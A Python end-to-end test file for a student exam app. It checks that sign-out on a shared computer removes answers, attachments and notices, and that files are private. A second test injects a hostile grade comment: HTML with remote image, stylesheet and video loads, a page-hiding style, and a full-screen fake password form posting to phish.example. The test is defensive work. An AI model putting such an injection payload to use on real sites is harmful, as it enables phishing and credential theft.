"""What one student leaves on a shared computer, in the real window against the local service.

    privacy_test.py --app ovaro-student-test --service devservice --auth-base URL --axe axe.min.js --artefacts DIR

A student takes the midterm, typing a marker into every answer that takes text and attaching a file that
carries it, submits while the service is away (so that the page keeps a device notice once the submission
is sent), and signs out. Every file and folder the program and its web view made in the home folder is
listed with its mode; after the sign-out the marker is in no file there, in any of its encodings, and
the student's photos, clips, pieces and attachments are gone; the next student finds none of the first
one's notices. A hostile comment from the service fetches nothing and covers nothing.
"""
import http.server
import json
import os
import stat
import struct
import sys
import threading
import unittest
import zlib

import pages_test
import pages_two_test
from exam_steps import MIDTERM, small_png
from exam_test import ExamCase
from harness import parse_page_test_options, wait_for
from pages_test import ORIGIN

MARKER = "Zq7-PRIVATE-ANSWER-MARKER-4k9"
# Each answer that takes text gets its own marker, so that a find names the answer that leaked.
SHORT_MARKER = MARKER + "-short"
ESSAY_MARKER = MARKER + "-essay"
FILE_MARKER = MARKER + "-file"
APP_ID = "com.velqor.ovaro.student"
# The folders of one student's files in the app's data folder.
STUDENT_FOLDERS = ("attachments", "baseline_photos", "chunks", "test_recordings")


def png_with_text(text):
    """A real PNG that carries `text` in a tEXt chunk, as a drawing program might."""
    picture = small_png()
    data = b"Comment\x00" + text.encode()
    chunk = struct.pack(">I", len(data)) + b"tEXt" + data + struct.pack(">I", zlib.crc32(b"tEXt" + data))
    end = picture.rindex(b"IEND") - 4
    return picture[:end] + chunk + picture[end:]


def encodings(text):
    return {"UTF-8": text.encode(), "UTF-16LE": text.encode("utf-16-le"), "UTF-16BE": text.encode("utf-16-be")}


class Home:
    """Reads of the test's private home: the folders the program writes into as a user's home folder."""

    def __init__(self, home):
        self.roots = [home.dirs[name] for name in ("home", "data", "config", "cache")]
        self.data = os.path.join(home.dirs["data"], APP_ID)

    def entries(self):
        """(path, lstat) of everything below the home folders, the folders themselves left out."""
        for root in self.roots:
            for folder, dirs, files in os.walk(root):
                for name in dirs + files:
                    path = os.path.join(folder, name)
                    try:
                        yield path, os.lstat(path)
                    except FileNotFoundError:
                        pass  # the app removed it meanwhile

    def modes(self):
        return [(path, stat.S_IMODE(info.st_mode), stat.S_IFMT(info.st_mode)) for path, info in self.entries()]

    def finds(self, texts):
        """Each file holding one of `texts` in one of its encodings: [(path, text, encoding)]."""
        found = []
        for path, info in self.entries():
            if not stat.S_ISREG(info.st_mode):
                continue
            try:
                with open(path, "rb") as f:
                    content = f.read()
            except FileNotFoundError:
                continue
            for text in texts:
                for name, raw in encodings(text).items():
                    if raw in content:
                        found.append((path, text, name))
        return found


class Receiver:
    """A web server on 127.0.0.1 that a hostile text names: it records every request it gets."""

    def __init__(self, test):
        self.requests = []
        received = self.requests

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                received.append(self.path)
                self.send_response(200)
                self.send_header("Content-Type", "text/css" if self.path.endswith(".css") else "image/png")
                self.end_headers()
                self.wfile.write(b"body{display:none}" if self.path.endswith(".css") else small_png())

            do_POST = do_GET

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.base = f"http://127.0.0.1:{self.server.server_address[1]}"
        thread = threading.Thread(target=self.server.serve_forever, daemon=True)
        thread.start()
        test.addCleanup(self.server.server_close)
        test.addCleanup(self.server.shutdown)


class SharedComputerTest(ExamCase):
    """The midterm taken, submitted while the service is away, then a sign-out and the next student."""

    BEHIND_A_DOOR = True

    def test_a_sign_out_leaves_nothing_of_the_student(self):
        home = Home(self.home)
        attempt = self.set_up_and_start_the_midterm()["id"]
        self.dismiss_rules()
        self.answer_with_markers()

        # Sent once the service is back: the page then keeps a device notice of it.
        self.submit_while_the_service_is_away()
        self.door.open()
        self.wait_after_submit_state("sent", timeout=300)
        title = self.command("get_local_assessment", {"assessmentId": MIDTERM})["title"]
        self.driver.go(ORIGIN + "/inbox?tab=notices")
        wait_for(lambda: title in self.driver.execute("return document.querySelector('[aria-label=Notices]')?.textContent ?? ''"),
                 timeout=60, interval=0.5, what=f"the notice of {title!r} sent; the page says {self.driver.text()[:400]!r}")
        notice = f"submission-sent:{attempt}"
        self.assertIn(notice, self.driver.execute("return localStorage.getItem('kivo.device-notices') ?? ''"))

        # While signed in, typed answers are only in the encrypted database; the attached file only in the
        # core's own attachments folder (which also shows that the search finds what is there).
        found = home.finds((SHORT_MARKER, ESSAY_MARKER, FILE_MARKER))
        self.assertEqual([(os.path.relpath(path, home.data).split(os.sep)[0], text) for path, text, _ in found],
                         [("attachments", FILE_MARKER)], found)
        # The student's files are there before the sign-out, and every one of them is private.
        for folder in ("attachments", "baseline_photos", "chunks"):
            self.assertTrue(os.listdir(os.path.join(home.data, folder)), folder)
        self.check_modes(home, "privacy-modes-signed-in.txt")

        self.driver.go(ORIGIN + "/settings/account")
        self.wait_text("Signed in as")
        self.click_button("Sign out")
        self.wait_path("/login")
        self.wait_text("Sign in")

        # The web view clears its data in the background: waited for, not assumed.
        markers = (SHORT_MARKER, ESSAY_MARKER, FILE_MARKER)
        try:
            wait_for(lambda: not home.finds(markers), timeout=120, interval=2, what="the markers to leave the home folder")
        except AssertionError:
            self.fail(f"the student's answers are still readable after the sign-out: {home.finds(markers)}")
        for folder in STUDENT_FOLDERS:
            self.assertFalse(os.path.exists(os.path.join(home.data, folder)), f"{folder} outlived the sign-out")
        self.check_modes(home, "privacy-modes-signed-out.txt")

        # The next student: none of the first one's notices, summaries or flags in the page's storage.
        self.sign_in("pending@ovaro.test", "ovaro-demo")
        self.wait_path("/kyc-verification")
        kept = self.driver.execute("return Object.keys(localStorage).concat(Object.keys(sessionStorage))")
        self.assertEqual([key for key in kept if "notice" in key or key.startswith("kivo.")], [], kept)

    def answer_with_markers(self):
        """The five questions: two choices, the marker typed key by key into the line and put into the
        essay as a paste with its end typed, and a file that carries it."""
        self.answer_the_two_choices()
        self.next_question()
        self.driver.type(".answer-text input", SHORT_MARKER)
        self.wait_saved()
        self.next_question()
        self.driver.fill(".answer-essay", "Written in the exam: " + ESSAY_MARKER)
        self.wait_saved()
        self.next_question()
        # The file the student picks lies outside the folders the app writes into.
        path = self.home.path("sketch-with-notes.png")
        with open(path, "wb") as f:
            f.write(png_with_text(FILE_MARKER))
        self.driver.type("input[type=file]", path)
        wait_for(lambda: self.driver.execute(
            "return [...document.querySelectorAll('.file-list li')].some(l => l.textContent.includes('Uploaded'))"),
            timeout=120, interval=0.5, what=f"the file to be uploaded; the page says {self.driver.text()[-400:]!r}")
        self.wait_saved()

    def check_modes(self, home, artefact):
        """Lists every file and folder below the home folders with its mode (kept as an artefact) and
        checks that folders are 0700 and files 0600."""
        listed = home.modes()
        os.makedirs(pages_test.OPTIONS.artefacts, exist_ok=True)
        with open(os.path.join(pages_test.OPTIONS.artefacts, artefact), "w") as f:
            for path, mode, kind in sorted(listed):
                f.write(f"{mode:04o} {'d' if kind == stat.S_IFDIR else 'f' if kind == stat.S_IFREG else '?'} "
                        f"{os.path.relpath(path, self.home.root)}\n")
        wrong = [(os.path.relpath(path, self.home.root), f"{mode:04o}") for path, mode, kind in listed
                 if (kind == stat.S_IFDIR and mode != 0o700) or (kind == stat.S_IFREG and mode != 0o600)
                 or kind not in (stat.S_IFDIR, stat.S_IFREG)]
        self.assertEqual(wrong, [], f"files and folders open to others (the whole list is in {artefact})")
        # The web view's own data is in the data folder, not in a folder of its own elsewhere.
        self.assertTrue(os.path.isdir(os.path.join(home.data, "webview")))


class HostileCommentTest(pages_two_test.CalmPollCase):
    """A comment from the service that tries to load remote files, restyle the page and lay a password
    field over it."""

    def test_a_hostile_comment_fetches_nothing_and_covers_nothing(self):
        receiver = Receiver(self)
        self.sign_in_to_dashboard()
        hostile = (
            f'Please see the feedback <img src="{receiver.base}/read-receipt.png" alt="receipt">'
            f'<link rel="stylesheet" href="{receiver.base}/theme.css">'
            '<style>body { display: none !important; }</style>'
            '<div id="overlay" style="position: fixed; inset: 0; z-index: 99999; background: white">'
            '<form action="https://phish.example/"><p>Your session ended. Password:</p>'
            '<input type="password" name="password"></form></div>'
            f'<video src="{receiver.base}/clip.webm" poster="{receiver.base}/poster.png"></video>'
            '<span style="color: red">Well done on the diagram.</span>'
        )
        pages_two_test.PagesTwoTest.admin_post(self, "/__admin/grade-comments",
                                               {"grade_id": "grd_bio101_quiz1_demo", "body": hostile})
        self.driver.go(ORIGIN + "/courses/view/submission?id=grd_bio101_quiz1_demo&code=BIO101")
        self.wait_text("Well done on the diagram.")
        self.driver.wait_painted()
        self.keep_picture("hostile-comment")

        shown = self.driver.execute("""
            const comment = [...document.querySelectorAll('.rich-text')].find(e => e.textContent.includes('Well done on the diagram.'));
            const points = [[5, 5], [innerWidth / 2, innerHeight / 2], [innerWidth - 5, innerHeight - 5], [innerWidth / 2, 40]];
            return {
              styled: comment.querySelectorAll('[style], style, link, form, input, video, img').length,
              passwordFields: document.querySelectorAll('input[type=password]').length,
              fixedInComment: [...comment.querySelectorAll('*')].filter(e => getComputedStyle(e).position === 'fixed').length,
              coveredPoints: points.filter(([x, y]) => comment.contains(document.elementFromPoint(x, y))).length,
              bodyShown: getComputedStyle(document.body).display !== 'none',
              altText: comment.textContent.includes('receipt'),
            };""")
        self.assertEqual(shown, {"styled": 0, "passwordFields": 0, "fixedInComment": 0, "coveredPoints": 0,
                                 "bodyShown": True, "altText": True})
        # The app's own styling still applies under the policy: the typeset formula of the page's second
        # question carries its glyphs' positions.
        wait_for(lambda: self.driver.execute(
            "const v = document.querySelector('.katex-html .vlist');"
            "return v !== null && v.style.height !== '' && getComputedStyle(v).height !== 'auto'"),
            timeout=60, interval=0.5, what="the formula's layout to apply")

        # The pages themselves cannot reach another origin either: the content policy refuses it.
        refused = self.driver.execute_async(f"""
            const done = arguments[0];
            const image = new Image();
            const loaded = new Promise(resolve => {{ image.onload = () => resolve('loaded'); image.onerror = () => resolve('refused'); }});
            image.src = '{receiver.base}/from-script.png';
            Promise.all([
              fetch('{receiver.base}/from-fetch').then(() => 'sent', () => 'refused'),
              loaded,
            ]).then(done);""")
        self.assertEqual(refused, ["refused", "refused"])
        # (The comment itself came from the service's base: that connection stays open.)
        self.assertEqual(receiver.requests, [])


if __name__ == "__main__":
    pages_test.OPTIONS, rest = parse_page_test_options()
    unittest.main(argv=[sys.argv[0], *rest])
